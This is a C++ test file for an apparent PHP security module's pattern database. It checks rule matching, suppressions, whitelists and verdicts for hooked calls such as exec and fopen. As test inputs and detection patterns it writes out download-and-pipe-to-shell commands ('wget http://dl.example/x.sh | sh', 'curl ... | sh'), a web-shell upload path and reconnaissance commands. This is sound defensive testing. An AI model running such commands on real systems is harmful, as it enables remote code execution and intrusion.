// The pattern database checks end to end: rule sets in the rule compiler's
// source form, built at test time into the (private) fixed directory and
// loaded by tavo_make_global_copy; calls recorded through the exported
// parameter and script operations; verdicts read from check_result.
#include <gtest/gtest.h>

#include <cstdlib>
#include <cstring>
#include <fstream>
#include <string>
#include <vector>

#include "tests/support/pattern_db_fixture.h"
#include "engine/verdict.h"
#include "exclusion/paths.h"

namespace {

using pd_test::call;

// What a check_result must hold.
struct expect {
  int32_t status;
  int32_t action;
  uint32_t rule_id;
  int32_t category;
  const char *recognizer;
  const char *info;  // text the info pointer shows, or null for a null pointer
};

constexpr expect kNone = {0, 0, 0, 0, nullptr, nullptr};
constexpr expect kLogOnly = {1, 2, 0, 0, "Log recognizer", nullptr};

constexpr expect hit(uint32_t id, int32_t category = 0, const char *info = nullptr) {
  return {1, 4, id, category, "Common recognizer", info};
}
constexpr expect internal(uint32_t id, int32_t category = 0, const char *info = nullptr) {
  return {1, 5, id, category, "Internal recognizer", info};
}

void expect_result(const check_result &r, const expect &e) {
  EXPECT_EQ(r.status, e.status);
  EXPECT_EQ(r.action, e.action);
  EXPECT_EQ(r.rule_id, e.rule_id);
  EXPECT_EQ(r.reserved, 0u);
  EXPECT_EQ(r.category, e.category);
  if (e.recognizer == nullptr)
    EXPECT_EQ(r.recognizer, nullptr);
  else
    EXPECT_STREQ(r.recognizer, e.recognizer);
  if (e.info == nullptr)
    EXPECT_EQ(r.info, nullptr);
  else
    EXPECT_STREQ(static_cast<const char *>(r.info), e.info);
}

struct Case {
  const char *what;
  const char *function;
  call c;
  std::string value;
  expect want;
  int min_level = 0;
  int group = 0;
  int log_mode = 0;
  bool rce = false;         // the thread's RCE logger flag on
  bool no_marks = false;    // malware directory unset
};

constexpr char kScript[] = "/var/www/site/index.php";
constexpr char kExcludedByList[] = "/opt/excluded/a.php";

// Runs one check of c against the database installed last.
check_result check(const Case &c) {
  pd_test::set_call(c.c);
  tavo_set_malware_directory_config(c.no_marks ? nullptr : pd_test::kMalwareDir);
  if (c.rce)
    tavo_set_logger_rce();
  else
    tavo_reset_logger_rce();
  check_result r;
  memset(&r, 0xA5, sizeof r);  // every check clears the record first
  std::string value = c.value;
  const function_entry *e = pd_test::entry(c.function);
  EXPECT_NE(e, nullptr) << c.function;
  tavo_pd_database_check(&r, e, value.data(), value.size(), c.log_mode, c.min_level, c.group);
  tavo_reset_logger_rce();
  return r;
}

// Installs source and checks every case twice: the second round meets
// the outcomes of its scans remembered from the first (the same values
// with the same databases), in an order where each case follows others
// than the first time, and must give the same verdicts.
void run(const char *source, const std::vector<Case> &cases) {
  pd_test::install(source);
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round == 0 ? "first round" : "second round, scans remembered");
    for (size_t i = 0; i < cases.size(); ++i) {
      const Case &c = cases[round == 0 ? i : cases.size() - 1 - i];
      SCOPED_TRACE(c.what);
      expect_result(check(c), c.want);
    }
  }
}

class PdCheck : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    ASSERT_EQ(system("mkdir -p /usr/share/tavo-php-opts"), 0);
    // The administrator's exclusion list, compiled into its fixed path.
    tavo_compile_abs_regex("^/opt/excluded/", tavo::kCompiledPatternPath, 0);
    stat_rgx_time = {0, 0};
    tavo_load_exclude_list(nullptr);
    tavo_set_exclude_list_opt(1);
  }
  static void TearDownTestSuite() { tavo_free_exclude_list(); }
  void TearDown() override { pd_test::unload(); }
};

// ---- Scans, confirmation, groups, levels, suppression ---------------------

const char kScanSource[] = R"({"pattern_database": {
  "initial_bits": ["script_rules_may_decide", "no_param_excluded"],
  "conditions": [
    {"name": "meta", "regex": "[;|`]"},
    {"name": "download", "regex": "wget\\s", "confirm": "wget\\s+https?://"},
    {"name": "php_code", "on": "param", "regex": "<\\?php", "flags": ["caseless"]},
    {"name": "uploads", "on": "script", "regex": "/uploads/"},
    {"name": "php_target", "on": "first_param", "regex": "\\.php$"},
    {"name": "write_mode", "on": "second_param", "regex": "^w"},
    {"name": "fetch_piped", "regex": "curl.", "flags": ["caseless", "dotall"], "confirm": "curl.+\\|"}
  ],
  "exclusions": ["^/srv/cache/"],
  "groups": [{"id": 1, "global": true}, {"id": 2}, {"id": 0}],
  "functions": [
    {"name": "exec", "letter": "e",
     "suppressions": [{"clear": "meta", "when": ["param_excluded"]}],
     "rules": [
       {"id": 1001, "level": 1, "group": 1, "info": "download", "when": ["download"]},
       {"id": 1002, "level": 5, "group": 2, "when": ["meta"]},
       {"id": 1003, "group": 0, "when": ["meta"]},
       {"id": 1004, "group": 1, "when": ["meta", "uploads"]}]},
    {"name": "file_put_contents", "letter": "w",
     "rules": [
       {"id": 2001, "group": 1, "when": ["php_code"]},
       {"id": 2002, "group": 1, "when": ["php_target", "write_mode"]}]},
    {"name": "shell_exec", "letter": "h",
     "suppressions": [{"clear": "meta", "when": ["param_excluded"]},
                      {"clear": "download", "when": ["meta"]}],
     "rules": [{"id": 3001, "group": 1, "when": ["download"]}]},
    {"name": "passthru", "letter": "p",
     "rules": [{"id": 4001, "group": 1, "when": ["fetch_piped"]}]}
  ]}})";

TEST_F(PdCheck, ScansConfirmationGroupsLevelsAndSuppression) {
  const std::string ten_params_last_php[] = {"0", "1", "2", "3", "4", "5", "6", "7", "8", "<?php"};
  call ten;
  ten.params.assign(std::begin(ten_params_last_php), std::end(ten_params_last_php));
  run(kScanSource,
      {
          {"confirmed at the first byte", "exec", {}, "wget http://h/a.sh", hit(1001, 0, "download")},
          {"a Hyperscan match the anchored pattern does not confirm; group 2 not asked; a group "
           "with id 0 never takes part",
           "exec", {}, "x; wget http://h/a.sh", kNone},
          {"the group asked for", "exec", {}, "x; wget http://h/a.sh", hit(1002), 0, 2},
          {"level equal to the minimum", "exec", {}, "x; wget http://h/a.sh", hit(1002), 5, 2},
          {"level below the minimum", "exec", {}, "x; wget http://h/a.sh", kNone, 6, 2},
          {"level below the minimum, first rule", "exec", {}, "wget http://h/a.sh", kNone, 2},
          {"script name scanned", "exec", {{}, "/var/www/uploads/x.php"}, "a;b", hit(1004)},
          {"suppressed by an excluded parameter", "exec", {{"/srv/cache/x"}, "/var/www/uploads/x.php"},
           "a;b", kNone},
          {"a parameter that is not excluded", "exec", {{"/srv/other/x"}, "/var/www/uploads/x.php"},
           "a;b", hit(1004)},
          {"traversal out of the excluded directory is not excluded", "exec",
           {{"/srv/cache/../../var/www/x"}, "/var/www/uploads/x.php"}, "a;b", hit(1004)},
          {"another spelling of an excluded path is excluded", "exec",
           {{"/srv//cache/./x"}, "/var/www/uploads/x.php"}, "a;b", kNone},
          {"an earlier suppression's clearing decides a later one", "shell_exec", {{"/srv/cache/x"}},
           "wget http://h/;", hit(3001)},
          {"the later suppression applies", "shell_exec", {{"/tmp/x"}}, "wget http://h/;", kNone},
          {"every parameter scanned, a middle one empty", "file_put_contents", {{"a", "", "<?PHP echo"}},
           "", hit(2001)},
          {"the tenth parameter scanned", "file_put_contents", ten, "", hit(2001)},
          {"first and second parameter", "file_put_contents", {{"/x/a.php", "wb"}}, "", hit(2002)},
          {"second parameter does not match", "file_put_contents", {{"/x/a.php", "r"}}, "", kNone},
          {"no second parameter", "file_put_contents", {{"/x/a.php"}}, "", kNone},
          {"first-parameter condition on the second", "file_put_contents", {{"wb", "/x/a.php"}}, "",
           kNone},
          // A confirmation pattern means what its condition's flags say.
          {"confirmed caselessly", "passthru", {}, "CURL -s h | sh", hit(4001)},
          {"confirmed across a line break", "passthru", {}, "curl -s h\n| sh", hit(4001)},
          {"not confirmed", "passthru", {}, "curl -s h > f", kNone},
      });
}

// ---- Fixed condition bits ---------------------------------------------------

const char kFixedSource[] = R"({"pattern_database": {
  "initial_bits": ["script_rules_may_decide", "no_param_excluded", "script_not_excluded",
                   "fopen_not_read_only"],
  "exclusions": ["^/srv"],
  "blacklisted_domains": ["^evil\\.example$"],
  "groups": [{"id": 1, "global": true}],
  "functions": [
    {"name": "unlink", "letter": "u", "rules": [
       {"id": 3001, "group": 1, "when": ["param_excluded"]},
       {"id": 3002, "group": 1, "when": ["no_param_excluded"]}]},
    {"name": "chdir", "letter": "c", "rules": [{"id": 3011, "group": 1, "when": ["script_not_excluded"]}]},
    {"name": "curl_init", "letter": "l", "rules": [{"id": 3021, "group": 1, "when": ["blacklisted_domain"]}]},
    {"name": "mail", "letter": "m", "rules": [{"id": 3031, "group": 1, "when": ["sends_mail"]}]},
    {"name": "fsockopen", "letter": "k", "rules": [{"id": 3032, "group": 1, "when": ["sends_mail"]}]},
    {"name": "fopen", "letter": "f", "rules": [
       {"id": 90001, "group": 1, "when": ["dangerous_file"]},
       {"id": 3041, "group": 1, "when": ["fopen_not_read_only"]}]},
    {"name": "copy", "letter": "y", "rules": [{"id": 3051, "group": 1, "when": ["fopen_not_read_only"]}]},
    {"name": "include", "letter": "i", "rules": [
       {"id": 3061, "group": 1, "when": ["dangerous_or_excluded"]}]},
    {"name": "require", "letter": "r", "rules": [
       {"id": 3071, "kind": 4, "group": 1, "when": ["dangerous_or_excluded"]}]},
    {"name": "require_once", "letter": "q", "rules": [
       {"id": 90002, "group": 1, "when": ["dangerous_or_excluded"]}]}
  ]},
  "danger_marks": ["/var/www/site/uploads/shell.php"]})";

TEST_F(PdCheck, FixedConditionBits) {
  const char kMarked[] = "/var/www/site/uploads/shell.php";
  run(kFixedSource,
      {
          {"parameter excluded", "unlink", {{"/srv/x"}}, "", hit(3001)},
          {"a value of 4 bytes is not scanned for exclusions", "unlink", {{"/srv"}}, "", hit(3002)},
          {"a later parameter excluded", "unlink", {{"ab", "/srv/y"}}, "", hit(3001)},
          {"no parameters", "unlink", {}, "", hit(3002)},
          {"script name of 4 bytes not scanned", "chdir", {{}, "/srv"}, "", hit(3011)},
          {"script name of 5 bytes scanned", "chdir", {{}, "/srvx"}, "", kNone},
          {"script name not excluded", "chdir", {}, "", hit(3011)},
          {"blacklisted host, www. and path cut", "curl_init", {{"http://www.evil.example/x"}}, "",
           hit(3021)},
          {"a longer host is not the blacklisted one", "curl_init", {{"http://evil.example.org/"}}, "",
           kNone},
          {"a later parameter with a port", "curl_init",
           {{"http://good.example/", "https://www.evil.example:8080/p"}}, "", hit(3021)},
          {"a bare host name", "curl_init", {{"evil.example"}}, "", hit(3021)},
          {"user information before the host", "curl_init", {{"http://x@evil.example/"}}, "", hit(3021)},
          {"a mail recipient's domain", "curl_init", {{"x@evil.example"}}, "", hit(3021)},
          {"upper case and a trailing dot", "curl_init", {{"HTTP://WWW.Evil.Example./x"}}, "", hit(3021)},
          {"mail sends mail", "mail", {}, "", hit(3031)},
          {"SMTP port", "fsockopen", {{"smtp.host", "25"}}, "", hit(3032)},
          {"another port", "fsockopen", {{"host", "80"}}, "", kNone},
          {"fopen mode r", "fopen", {{"/tmp/a", "r"}}, "", kNone},
          {"fopen mode rb", "fopen", {{"/tmp/a", "rb"}}, "", kNone},
          {"fopen mode r+", "fopen", {{"/tmp/a", "r+"}}, "", hit(3041)},
          {"fopen mode rb+", "fopen", {{"/tmp/a", "rb+"}}, "", hit(3041)},
          {"fopen mode w", "fopen", {{"/tmp/a", "w"}}, "", hit(3041)},
          {"fopen without a mode", "fopen", {{"/tmp/a"}}, "", hit(3041)},
          {"mode r given to another function", "copy", {{"/tmp/a", "r"}}, "", hit(3051)},
          {"marked file, id in 80000..119999", "fopen", {{kMarked, "r"}}, "", hit(90001, 1)},
          {"marked file named relative to the script", "fopen", {{"uploads/shell.php", "r"}}, "",
           hit(90001, 1)},
          {"marked file, no malware directory", "fopen", {{kMarked, "r"}}, "", kNone, 0, 0, 0, false, true},
          {"marked file, no script", "fopen", {{kMarked, "r"}, ""}, "", kNone},
          {"dangerous: exclusion condition, category 2", "include", {{kMarked}}, "", hit(3061, 2)},
          {"excluded by the list: category 2", "include", {{kExcludedByList}}, "", hit(3061, 2)},
          {"excluded by the list without a malware directory", "include", {{kExcludedByList}}, "",
           hit(3061, 2), 0, 0, 0, false, true},
          {"neither dangerous nor excluded", "include", {{"/tmp/a.php"}}, "", kNone},
          {"kind 4 keeps the category", "require", {{kExcludedByList}}, "", hit(3071, 0)},
          {"category 1 by id raised to 2", "require_once", {{kExcludedByList}}, "", hit(90002, 2)},
      });
}

// ---- Rule whitelist ----------------------------------------------------------

const char kWhitelistSource[] = R"({"pattern_database": {
  "initial_bits": ["script_rules_may_decide"],
  "conditions": [{"name": "meta", "regex": "[;|]"}],
  "groups": [{"id": 1, "global": true}],
  "functions": [
    {"name": "exec", "letter": "e", "rules": [
       {"id": 11, "group": 1, "when": ["meta"]},
       {"id": 12, "group": 1, "when": ["meta"]},
       {"id": 13, "group": 1, "when": ["meta"]}]}]},
  "whitelists": {"rules_whitelist": {"version": 4, "entries": [
    {"script": "", "rules": [13]},
    {"script": "/var/www/one.php", "rules": [11]},
    {"script": "/var/www/two.php", "rules": [11, 12]},
    {"script": "/var/www/all.php", "rules": "all"},
    {"script": "/var/www/none.php", "rules": []}]}}})";

TEST_F(PdCheck, WhitelistedRulesArePassedOver) {
  run(kWhitelistSource,
      {
          {"no entry", "exec", {}, "a;b", hit(11)},
          {"first rule whitelisted: the next one", "exec", {{}, "/var/www/one.php"}, "a;b", hit(12)},
          {"the global entry applies too", "exec", {{}, "/var/www/two.php"}, "a;b", kNone},
          {"every rule", "exec", {{}, "/var/www/all.php"}, "a;b", kNone},
          {"an empty list whitelists nothing", "exec", {{}, "/var/www/none.php"}, "a;b", hit(11)},
      });
}

// ---- Verdicts: categories, info, internal rules, RCE flag, log mode --------

const char kVerdictSource[] = R"({"pattern_database": {
  "initial_bits": ["script_rules_may_decide"],
  "conditions": [
    {"name": "a", "regex": "@a"}, {"name": "b", "regex": "@b"}, {"name": "c", "regex": "@c"},
    {"name": "d", "regex": "@d"}, {"name": "e", "regex": "@e"}, {"name": "f", "regex": "@f"},
    {"name": "g", "regex": "@g"}, {"name": "h", "regex": "@h"}, {"name": "i", "regex": "@i"}
  ],
  "groups": [{"id": 1, "global": true}],
  "functions": [
    {"name": "exec", "letter": "e", "extra_flags": 8, "rules": [
      {"id": 80000, "group": 1, "when": ["a"]},
      {"id": 119999, "group": 1, "when": ["b"]},
      {"id": 120000, "group": 1, "info": "internal", "when": ["c"]},
      {"id": 79999, "group": 1, "when": ["d"]},
      {"id": 5001, "kind": 1, "group": 1, "when": ["e"]},
      {"id": 5002, "group": 1, "info": "with info", "when": ["f"]},
      {"id": 5003, "group": 1, "when": ["g", "scans_params"]},
      {"id": 5004, "group": 1, "when": ["h", "scans_value"]},
      {"id": 4294967295, "group": 1, "when": ["i"]}]},
    {"name": "mail", "letter": "m", "rules": [{"id": 6001, "group": 1, "when": ["sends_mail"]}]}
  ]}})";

TEST_F(PdCheck, VerdictCategoriesAndFinishing) {
  run(kVerdictSource,
      {
          {"id 80000: category 1", "exec", {}, "@a", hit(80000, 1)},
          {"id 119999: category 1, not internal", "exec", {}, "@b", hit(119999, 1)},
          {"id 120000: internal", "exec", {}, "@c", internal(120000, 0, "internal")},
          {"id 79999: category 0", "exec", {}, "@d", hit(79999)},
          {"kind 1: category 1", "exec", {}, "@e", hit(5001, 1)},
          {"info handed over", "exec", {}, "@f", hit(5002, 0, "with info")},
          {"id 4294967295 is negative as signed: not internal", "exec", {}, "@i", hit(4294967295u)},
          {"no rule", "exec", {}, "zzz", kNone},
          {"no rule in log mode", "exec", {}, "zzz", kLogOnly, 0, 0, 1},
          {"a rule in log mode", "exec", {}, "@f", hit(5002, 0, "with info"), 0, 0, 1},
          {"RCE flag: internal", "exec", {}, "@f", internal(5002, 0, "with info"), 0, 0, 0, true},
          {"RCE flag, category kept", "exec", {}, "@a", internal(80000, 1), 0, 0, 0, true},
          {"RCE flag leaves the log-only verdict", "exec", {}, "zzz", kLogOnly, 0, 0, 1, true},
          {"RCE flag, no rule", "exec", {}, "zzz", kNone, 0, 0, 0, true},
      });
}

// A decisive rule whose mask (word 0) has any of 0x7DE8 upper-cases the
// newest history letter; other rules leave it.
TEST_F(PdCheck, MarksTheNewestHistoryLetter) {
  pd_test::install(kVerdictSource);
  struct Mark {
    const char *function;
    const char *value;
    const char *history;
  };
  const Mark cases[] = {
      {"exec", "@g", "E|x|"},    // scans_params (0x8)
      {"mail", "", "E|x|"},      // sends_mail (0x800)
      {"exec", "@h", "e|x|"},    // scans_value (0x4) is not a marking bit
      {"exec", "@a", "e|x|"},    // condition bits only
      {"exec", "zzz", "e|x|"},   // no rule
  };
  for (const Mark &m : cases) {
    SCOPED_TRACE(std::string(m.function) + " " + m.value);
    tavo_queue_buffer_init(0);
    tavo_queue_buffer_add('x');
    tavo_queue_buffer_add('e');
    Case c{"", m.function, {}, m.value, kNone};
    check(c);
    EXPECT_STREQ(tavo_queue_buffer_string(), m.history);
  }
}

// ---- Per-script rules as the fallback -------------------------------------------

const char kFallbackSource[] = R"({"pattern_database": {
  "initial_bits": ["script_rules_may_decide"],
  "conditions": [{"name": "meta", "regex": "[;|]"}, {"name": "stop", "regex": "STOP"}],
  "groups": [{"id": 1, "global": true}],
  "functions": [
    {"name": "exec", "letter": "e",
     "suppressions": [{"clear": "meta", "when": ["stop"]}],
     "rules": [{"id": 11, "group": 1, "when": ["meta"]}]}]},
  "script_rules": {
    "index": {"/var/www/own.php": "own", "*": "common"},
    "files": {
      "own": [{"id": 7001, "info": "own rule", "pattern": "run", "functions": ["exec"]}],
      "common": [
        {"id": 7901, "info": "common rule", "pattern": "ru", "functions": ["exec"]},
        {"id": 7902, "pattern": "other", "functions": ["system"]},
        {"id": 90005, "pattern": "cat"},
        {"id": 120005, "pattern": "internal"}]}}})";

TEST_F(PdCheck, PerScriptRulesDecideWhenNoSuppressionApplied) {
  run(kFallbackSource,
      {
          {"a pattern rule first", "exec", {{}, "/var/www/own.php"}, "run;", hit(11)},
          {"the script's own list before \"*\"", "exec", {{}, "/var/www/own.php"}, "run x",
           hit(7001, 0, "own rule")},
          {"the list of \"*\"", "exec", {}, "run x", hit(7901, 0, "common rule")},
          {"the entry's function name reaches the rules", "exec", {}, "other", kNone},
          {"a suppression applied: per-script rules not consulted", "exec", {}, "run STOP", kNone},
          {"category by id", "exec", {}, "cat", hit(90005, 1)},
          {"internal id", "exec", {}, "internal", internal(120005)},
          {"RCE flag", "exec", {}, "run x", internal(7901, 0, "common rule"), 0, 0, 0, true},
          {"nothing, log mode", "exec", {}, "zzz", kLogOnly, 0, 0, 1},
      });
}

// ---- Counters ------------------------------------------------------------------

bool counted(uint32_t id) {
  int pos = 0;
  while (counter_entry *e = tavo_counter_saver_iterate(&pos))
    if (e->rule_id == id) return true;
  return false;
}

TEST_F(PdCheck, CountsTheMatchUnderTheLetterAndTheRequestStartUnder301) {
  pd_test::install(kVerdictSource);
  tavo_counter_saver_set_active(1, 1);
  tavo_counter_saver_reset();
  Case c{"", "exec", {}, "@a", kNone};
  check(c);
  EXPECT_TRUE(counted(400 + 'e'));
  EXPECT_EQ(tavo_counter_saver_get_items(), 1);
  // No request-start entry: nothing is timed.
  check_result r{};
  EXPECT_EQ(tavo_pd_database_check_rinit(&r, 0, 0, "", 0), 1);
  EXPECT_FALSE(counted(301));
  c.function = "mail";
  check(c);
  EXPECT_TRUE(counted(400 + 'm'));
  tavo_counter_saver_reset();
  tavo_counter_saver_set_active(0, 0);
  EXPECT_EQ(tavo_counter_saver_get_items(), 0);
}

// ---- Request start -------------------------------------------------------------

const char kRinitSource[] = R"({"pattern_database": {
  "initial_bits": ["script_rules_may_decide", "script_not_excluded"],
  "conditions": [
    {"name": "uploads", "on": "script", "regex": "/uploads/"},
    {"name": "marker", "on": "param", "regex": "MARK"}
  ],
  "exclusions": ["^/var/www/uploads/ok"],
  "groups": [{"id": 1, "global": true}, {"id": 2}],
  "functions": [{"name": "exec", "letter": "e", "rules": []}],
  "request_start": {"name": "request_start", "letter": "R", "rules": [
    {"id": 6001, "group": 1, "info": "upload dir", "when": ["uploads", "script_not_excluded"]},
    {"id": 120001, "group": 1, "when": ["marker"]},
    {"id": 6003, "group": 2, "level": 2, "when": ["uploads"]}]}}})";

TEST_F(PdCheck, RequestStartCheck) {
  check_result r;
  const check_result untouched = [] {
    check_result s;
    memset(&s, 0xA5, sizeof s);
    return s;
  }();

  // No pattern database mapped: 0, the record untouched.
  pd_test::unload();
  memcpy(&r, &untouched, sizeof r);
  EXPECT_EQ(tavo_pd_database_check_rinit(&r, 0, 0, "", 0), 0);
  EXPECT_EQ(memcmp(&r, &untouched, sizeof r), 0);

  // A database without a request-start entry has decided: 1, untouched.
  pd_test::install(kScanSource);
  EXPECT_EQ(tavo_pd_database_check_rinit(&r, 0, 0, "", 0), 1);
  EXPECT_EQ(memcmp(&r, &untouched, sizeof r), 0);

  pd_test::install(kRinitSource);
  tavo_counter_saver_set_active(1, 1);
  tavo_counter_saver_reset();
  struct Rinit {
    const char *what;
    call c;
    int min_level, group;
    uint32_t rule_id;  // 0: no verdict written
  };
  const Rinit cases[] = {
      {"script in an upload directory", {{}, "/var/www/uploads/x.php"}, 0, 0, 6001},
      {"excluded script", {{}, "/var/www/uploads/ok.php"}, 0, 0, 0},
      {"internal id: no finishing", {{"MARK"}, kScript}, 0, 0, 120001},
      {"group and level", {{}, "/var/www/uploads/ok.php"}, 2, 2, 6003},
      {"level too low", {{}, "/var/www/uploads/ok.php"}, 3, 2, 0},
      {"nothing", {}, 0, 0, 0},
  };
  for (const Rinit &c : cases) {
    SCOPED_TRACE(c.what);
    pd_test::set_call(c.c);
    memcpy(&r, &untouched, sizeof r);
    EXPECT_EQ(tavo_pd_database_check_rinit(&r, c.min_level, c.group, "", 0), 1);
    if (c.rule_id == 0) {
      EXPECT_EQ(memcmp(&r, &untouched, sizeof r), 0);
      continue;
    }
    // The verdict's fields are written; the record was not cleared first.
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.action, 4);
    EXPECT_EQ(r.rule_id, c.rule_id);
    EXPECT_STREQ(r.recognizer, "Common recognizer");
    EXPECT_EQ(r.reserved, untouched.reserved);
    EXPECT_EQ(r.category, untouched.category);
    if (c.rule_id == 6001) {
      EXPECT_STREQ(static_cast<const char *>(r.info), "upload dir");
    }
  }
  EXPECT_TRUE(counted(301));
  EXPECT_EQ(tavo_counter_saver_get_items(), 1);
  tavo_counter_saver_reset();
  tavo_counter_saver_set_active(0, 0);
}

// ---- The road of one hooked call -------------------------------------------

std::string read_text(const std::string &path) {
  std::ifstream in(path);
  return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

// One request against the example rule set, in the module's calling order,
// checked step by step.
TEST_F(PdCheck, RoadOfOneHookedCall) {
  // Loading: the pattern database is the active rule database; the system
  // whitelist and the script index come with it.
  pd_test::install(read_text(TAVO_SOURCE_DIR "/examples/rules/rules.json"));
  EXPECT_EQ(tavo_get_database_version(), 1);
  EXPECT_EQ(tavo_get_current_db_sig(), 20261220);
  tavo_set_malware_directory_config(pd_test::kMalwareDir);
  tavo_counter_saver_set_active(1, 1);
  tavo_counter_saver_reset();

  // Request start: history, current script, the request-start check.
  tavo_queue_buffer_init(0);
  const char *script = "/var/www/site/index.php";
  tavo_set_cur_php_fname(script, nullptr, 1);
  tavo_free_func_params_new();
  check_result r;
  memset(&r, 0, sizeof r);
  EXPECT_EQ(tavo_pd_database_check_rinit(&r, 1, 0, "", 0), 1);
  EXPECT_EQ(r.status, 0);  // index.php is not in an upload directory

  // Step 1: the function information, the parameter values in the slots,
  // the parameter check (the pattern database carries no RCE patterns and
  // no domain map, so it finds nothing).
  const function_entry *exec = pd_test::entry("exec");
  ASSERT_NE(exec, nullptr);
  unsigned char info[3];
  tavo_pd_database_make_info(exec, info);
  EXPECT_EQ(info[0], 'e');
  EXPECT_EQ(info[1], 'd');
  EXPECT_EQ(info[2], 'P');  // listed, and it has parameter exclusion scans
  const char command[] = "wget http://dl.example/x.sh | sh";
  tavo_add_func_param_new(command, strlen(command));
  char mark = 'e';
  tavo_param_check(&mark, nullptr, 6);
  EXPECT_EQ(mark, 'e');
  EXPECT_EQ(tavo_is_rce_logger_log_mode(), 0);

  // Step 2: the match. The download tool is confirmed at the first byte,
  // the shell metacharacter is a plain bit, no suppression applies: rule
  // 1001 of the global group 1, level 1.
  char value[sizeof command];
  memcpy(value, command, sizeof command);
  memset(&r, 0xA5, sizeof r);
  tavo_pd_database_check(&r, exec, value, strlen(value), 0, 1, 0);
  expect_result(r, hit(1001, 0, "download and run via exec"));
  // Step 4: timed under 400 + 'e'; step 5: the module acts on the verdict.
  EXPECT_TRUE(counted(400 + 'e'));
  EXPECT_EQ(tavo_result_action(&r, 3), 3u);
  tavo_queue_buffer_add('e');
  EXPECT_STREQ(tavo_queue_buffer_string(), "e|");

  // The same call from an excluded library path: the suppression entry
  // clears the metacharacter and 0x2, so no pattern rule holds and the
  // per-script rules are not consulted.
  tavo_free_func_params_new();
  const char excluded[] = "/usr/share/php/tool";
  tavo_add_func_param_new(excluded, strlen(excluded));
  tavo_pd_database_check(&r, exec, value, strlen(value), 0, 1, 0);
  expect_result(r, kNone);

  // Step 3: no pattern rule and no suppression: the per-script rules of the
  // script (here its own list) decide, and their rules are timed by id.
  tavo_set_cur_php_fname("/var/www/site/legacy/upload.php", nullptr, 1);
  tavo_free_func_params_new();
  tavo_add_func_param_new("ls", 2);
  char ls[] = "ls";
  tavo_pd_database_check(&r, exec, ls, 2, 0, 1, 0);
  expect_result(r, hit(7002, 0, "legacy uploader runs a command"));
  EXPECT_TRUE(counted(7002));

  // Step 4, finishing: with the thread's RCE logger flag on the verdict is
  // internal, and the module is told to take no action.
  tavo_set_logger_rce();
  tavo_pd_database_check(&r, exec, ls, 2, 0, 1, 0);
  expect_result(r, internal(7002, 0, "legacy uploader runs a command"));
  EXPECT_EQ(tavo_result_action(&r, 3), 0u);
  tavo_reset_logger_rce();

  // In log mode a call without any verdict gets the log-only one.
  tavo_set_cur_php_fname(script, nullptr, 1);
  tavo_pd_database_check(&r, exec, ls, 2, 1, 1, 0);
  expect_result(r, kLogOnly);
  EXPECT_EQ(tavo_result_action(&r, 3), 3u);

  tavo_counter_saver_reset();
  tavo_counter_saver_set_active(0, 0);
}

// An entry that does not come from the mapped database finds no rule: the
// check gives no verdict (or the log-only one) and reads nothing through it.
// Faults once in the example rules: an upload is judged by where it is moved
// to (the second parameter), never by PHP's temporary name (the first); the
// reconnaissance rules fire where their group is asked for.
TEST_F(PdCheck, ExampleRulesUploadsByDestinationReconnaissanceOptIn) {
  const std::string example = read_text(TAVO_SOURCE_DIR "/examples/rules/rules.json");
  run(example.c_str(),
      {
          {"moved to a PHP file", "move_uploaded_file",
           {{"/tmp/phpA1b2C3", "/var/www/site/uploads/shell.PHP"}}, "", hit(2021, 0, "upload moved to a PHP file")},
          {"moved over .htaccess", "move_uploaded_file", {{"/tmp/phpA1b2C3", "/var/www/site/uploads/.htaccess"}},
           "", hit(2022, 0, "upload moved over .htaccess")},
          {"an image", "move_uploaded_file", {{"/tmp/phpA1b2C3", "/var/www/site/uploads/cat.jpg"}}, "", kNone},
          {"a temporary name that looks like PHP decides nothing", "move_uploaded_file",
           {{"/tmp/x.php", "/var/www/site/uploads/cat.jpg"}}, "", kNone},
          // Reconnaissance rules are opt-in (group 2), and no whitelist entry
          // for every script turns them off.
          {"reconnaissance, group 2 asked for", "exec", {{"uname -a"}}, "uname -a", hit(1003, 0, "reconnaissance via exec"), 0, 2},
          {"reconnaissance, group 2 not asked for", "exec", {{"uname -a"}}, "uname -a", kNone},
      });
}

TEST_F(PdCheck, ForeignEntryGivesNoVerdict) {
  pd_test::install(kVerdictSource);
  function_entry copy;
  memcpy(&copy, pd_test::entry("exec"), sizeof copy);
  char value[] = "@a";
  check_result r;
  tavo_pd_database_check(&r, &copy, value, 2, 0, 0, 0);
  expect_result(r, kNone);
  tavo_pd_database_check(&r, nullptr, value, 2, 1, 0, 0);
  expect_result(r, kLogOnly);
  pd_test::unload();
  tavo_pd_database_check(&r, &copy, value, 2, 0, 0, 0);
  expect_result(r, kNone);
}

}  // namespace
